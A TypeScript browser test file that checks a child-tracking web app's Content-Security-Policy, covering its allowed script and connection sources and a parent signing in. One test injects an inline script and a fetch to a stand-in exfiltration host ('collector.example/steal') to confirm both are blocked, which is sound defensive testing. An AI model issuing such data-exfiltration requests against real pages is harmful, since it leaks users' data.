// The web page runs under its Content-Security-Policy: the app's own scripts and the servers it
// is built for work (every browser test fails on a violation, see setup.ts), and anything
// else is refused.
import { createHash } from 'node:crypto';

import { DEMO_CHILDREN } from '../standins/demoFamily';
import { e2eWorld } from './harness';
import { signIn, visibleText } from './flows';

describe("the page's Content-Security-Policy", () => {
  const e2e = e2eWorld();

  const policy = async (): Promise<Map<string, string[]>> => {
    const text = await e2e.page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    return new Map(
      (text ?? '').split(';').map((part) => {
        const [name = '', ...sources] = part.trim().split(/\s+/);
        return [name, sources] as const;
      }),
    );
  };

  it('is in the page before any script, naming only the servers of the build', async () => {
    const { page, ports } = e2e;
    const html = await (await page.request.get(e2e.url)).text();
    const tag = html.indexOf('<meta http-equiv="Content-Security-Policy"');
    expect(tag).toBeGreaterThan(html.indexOf('<head>'));
    expect(tag).toBeLessThan(html.indexOf('<script'));
    await page.goto(e2e.url);
    const directives = await policy();
    // The app's own scripts and the one written into the page (by its hash); no WebAssembly.
    const inline = [...html.matchAll(/<script>([\s\S]*?)<\/script>/g)].map((match) => match[1]!);
    expect(inline).toHaveLength(1);
    const hash = createHash('sha256').update(inline[0]!, 'utf8').digest('base64');
    expect(directives.get('script-src')).toEqual(["'self'", `'sha256-${hash}'`]);
    expect(directives.get('connect-src')).toEqual([
      "'self'",
      'blob:',
      `http://127.0.0.1:${ports.main}`,
      `http://127.0.0.1:${ports.location}`,
      `http://${process.env.FIRESTORE_EMULATOR_HOST}`,
    ]);
    expect(directives.get('object-src')).toEqual(["'none'"]);
  });

  it('lets a parent sign in and open a child with its drawn marker and live battery', async () => {
    const { page } = e2e;
    const child = DEMO_CHILDREN[0]!;
    await signIn(page, e2e.url);
    await visibleText(page, child.fullname).click();
    await page.locator(`[data-marker-id="${child.childId}"] img`).filter({ visible: true }).first().waitFor();
    await page.getByTestId('battery-badge').filter({ visible: true }).first().waitFor();
    await e2e.screenshot('policy-child-page');
    expect(e2e.policyViolations).toEqual([]);
  });

  it('refuses a script written into the page and a connection to any other server', async () => {
    const { page } = e2e;
    // Kept as text: a function here would be transpiled with helpers the page does not have.
    const outcome = await page.evaluate(`(async () => {
      const script = document.createElement('script');
      script.textContent = 'window.__injected = true';
      document.body.appendChild(script);
      const fetched = await fetch('https://collector.example/steal').then(() => 'sent', () => 'refused');
      return { injected: window.__injected === true, fetched };
    })()`);
    expect(outcome).toEqual({ injected: false, fetched: 'refused' });
    // The reports reach the test a moment after the page has seen them.
    for (let i = 0; i < 50 && e2e.policyViolations.length < 2; i += 1) await page.waitForTimeout(50);
    expect(e2e.takePolicyViolations()).toEqual(
      expect.arrayContaining(['script-src-elem inline', 'connect-src https://collector.example/steal']),
    );
  });
});
